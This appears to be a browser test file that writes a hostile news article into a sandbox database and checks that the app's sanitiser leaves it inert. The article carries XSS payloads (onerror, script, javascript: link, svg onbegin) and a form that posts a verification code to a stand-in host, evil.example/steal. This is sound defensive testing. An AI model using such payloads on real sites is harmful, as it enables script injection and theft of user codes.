// Back-end HTML is rendered only after sanitising, in the real browser: a hostile article
// planted in the sandbox database runs no script and keeps no handler or script address.
import { expect, it } from "vitest";
import Database from "better-sqlite3";
import { inject } from "vitest";
import { baseUrl, browser, newPhone, useBrowser } from "./harness";

useBrowser();

it("a hostile article body renders as inert text and pictures", async () => {
  // The article is written straight into the running server's database file, whose path the test
  // setup provides, so the markup reaches the page as back-end content would.
  const db = new Database(inject("dbFile"));
  // With REPLACE, a row that already has this id gives way instead of failing the insert.
  db.prepare("INSERT OR REPLACE INTO news_articles (id, title, category_name, create_time, content) VALUES (?, ?, ?, ?, ?)").run(
    9001,
    "安全检查文章",
    "原创",
    "2026-12-01 10:00:00",
    `<p id="body-text">正文内容</p><img id="bad-img" src="/nope.png" onerror="window.__pwned='img'"><script>window.__pwned='script'</script>` +
      `<a id="bad-link" href="javascript:window.__pwned='link'">链接</a><iframe src="/"></iframe><svg><animate onbegin="window.__pwned='svg'"/></svg>` +
      // Lookalike controls: a form that posts elsewhere, an input asking for a code, a button.
      `<form action="https://evil.example/steal" method="post"><input name="code" placeholder="请输入验证码"><button type="submit">提交</button></form>` +
      `<input id="loose-input" value="x"><button id="loose-button" type="button" onclick="window.__pwned='button'">领取</button>` +
      `<style>#body-text{display:none}</style>`,
  );
  db.close();

  const { context, page } = await newPhone(browser);
  await page.goto(`${baseUrl()}/#/kexpages/home/newsDetaild?id=9001&app_token=reader`);
  // This waits for the paragraph to be visible, so it would already fail if the article's own
  // style rule, which hides it, took effect.
  await page.waitForSelector("#body-text");
  // The picture's error handler and the animation's start fire a little after rendering; an
  // immediate check could pass before they had a chance to run.
  await page.waitForTimeout(300);
  // The counts look only inside the article's content, because the app around it has scripts and
  // buttons of its own.
  const seen = await page.evaluate(() => ({
    pwned: (window as unknown as { __pwned?: string }).__pwned,
    imgHandler: document.querySelector("#bad-img")?.getAttribute("onerror") ?? null,
    href: document.querySelector("#bad-link")?.getAttribute("href") ?? null,
    ...Object.fromEntries(
      ["iframe", "script", "form", "input", "button", "style"].map((tag) => [
        tag,
        document.querySelectorAll(`[data-page="/kexpages/home/newsDetaild"] .content ${tag}`).length,
      ]),
    ),
  }));
  // Each planted script writes its own word into the flag, so a failure here names the one that
  // ran.
  expect(seen).toEqual({ pwned: undefined, imgHandler: null, href: null, iframe: 0, script: 0, form: 0, input: 0, button: 0, style: 0 });
  // The link's text stays but its address is gone, so a click must do nothing. A click that cannot
  // be made is ignored, as only the flag counts.
  await page.locator("#bad-link").click().catch(() => undefined);
  expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
  await context.close();
});
